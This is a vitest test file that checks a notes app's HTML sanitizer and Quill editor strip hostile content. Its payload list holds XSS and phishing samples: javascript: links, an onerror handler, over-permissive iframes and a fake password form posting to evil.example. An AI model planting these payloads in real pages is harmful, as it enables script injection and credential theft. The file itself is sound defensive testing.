import { afterEach, describe, expect, it } from 'vitest';
import { CONTENT_FRAME_SANDBOX, sanitizeRichText } from '../../../model/safeContent';
import { loadQuill, type Quill } from './quillLoader';

/** What a hostile note (or a page copied into one) carries; none of it may survive. */
const payloads: [string, string][] = [
  ['a video frame that asks for the app’s origin', '<iframe class="ql-video" src="https://evil.example/v" sandbox="allow-scripts allow-same-origin allow-top-navigation"></iframe>'],
  ['a video frame without a sandbox', '<iframe class="ql-video" frameborder="0" allowfullscreen="true" src="https://evil.example/v"></iframe>'],
  ['a video frame of a script address', '<iframe class="ql-video" src="javascript:parent.location=`https://evil.example`"></iframe>'],
  ['a frame with a document of its own', '<iframe srcdoc="<script>top.location=1</script>"></iframe>'],
  ['a fake sign-in form', '<form action="https://evil.example/login"><input name="password"><button>Giriş Yap</button></form>'],
  ['a button that submits elsewhere', '<p><button formaction="https://evil.example/x" formtarget="_top">Tamam</button></p>'],
  ['a handler', '<p><img src="x" onerror="top.location=1">metin</p>'],
  ['a script address link', '<p><a href="javascript:top.location=1">bağlantı</a></p>'],
];

/** The dangers still in an HTML text: unsandboxed or widened frames, forms, handlers, script addresses. */
function dangers(html: string): string[] {
  const holder = document.createElement('div');
  holder.innerHTML = html;
  const found: string[] = [];
  for (const frame of holder.querySelectorAll('iframe')) {
    if (frame.getAttribute('sandbox') !== CONTENT_FRAME_SANDBOX) found.push(`frame sandbox "${frame.getAttribute('sandbox')}"`);
    if (frame.hasAttribute('srcdoc')) found.push('frame srcdoc');
    if (/^\s*javascript:/i.test(frame.getAttribute('src') ?? '')) found.push('frame script address');
  }
  if (holder.querySelector('form')) found.push('form');
  for (const element of holder.querySelectorAll('*')) {
    for (const { name, value } of element.attributes) {
      if (/^on/i.test(name) || /^form/i.test(name)) found.push(`attribute ${name}`);
      if (/^\s*javascript:/i.test(value)) found.push(`script address in ${name}`);
    }
  }
  return found;
}

const mounted: HTMLElement[] = [];
afterEach(() => mounted.splice(0).forEach((element) => element.remove()));

async function editor(): Promise<Quill> {
  const Quill = await loadQuill();
  const mount = document.createElement('div');
  document.body.appendChild(mount);
  mounted.push(mount);
  return new Quill(mount, { theme: 'snow', modules: { toolbar: [['video']] } });
}

function paste(quill: Quill, html: string): void {
  const data = new DataTransfer();
  data.setData('text/html', html);
  data.setData('text/plain', 'x');
  quill.focus();
  quill.root.dispatchEvent(new ClipboardEvent('paste', { clipboardData: data, bubbles: true, cancelable: true }));
}

describe('note content against hostile HTML', () => {
  it.each(payloads)('keeps nothing dangerous of %s when shown', (_case, html) => {
    expect(dangers(sanitizeRichText(html))).toEqual([]);
  });

  it.each(payloads)('keeps nothing dangerous of %s when a note holding it is edited', async (_case, html) => {
    const quill = await editor();
    // As the editor opens a stored note, then a change is typed.
    quill.clipboard.dangerouslyPasteHTML(sanitizeRichText(html), 'silent');
    quill.insertText(0, 'a');
    expect(dangers(quill.root.innerHTML)).toEqual([]);
  });

  it.each(payloads)('keeps nothing dangerous of %s when it is pasted', async (_case, html) => {
    const quill = await editor();
    paste(quill, html);
    await new Promise((resolve) => setTimeout(resolve, 10));
    expect(dangers(quill.root.innerHTML)).toEqual([]);
  });

  it('keeps a pasted or inserted video as a sandboxed frame of its address', async () => {
    const quill = await editor();
    quill.insertEmbed(0, 'video', 'https://video.example/embed/1');
    paste(quill, '<iframe class="ql-video" src="https://video.example/embed/2"></iframe>');
    await new Promise((resolve) => setTimeout(resolve, 10));
    const frames = [...quill.root.querySelectorAll('iframe')];
    expect(frames.map((frame) => [frame.getAttribute('src'), frame.getAttribute('sandbox')]).sort()).toEqual([
      ['https://video.example/embed/1', CONTENT_FRAME_SANDBOX],
      ['https://video.example/embed/2', CONTENT_FRAME_SANDBOX],
    ]);
  });
});
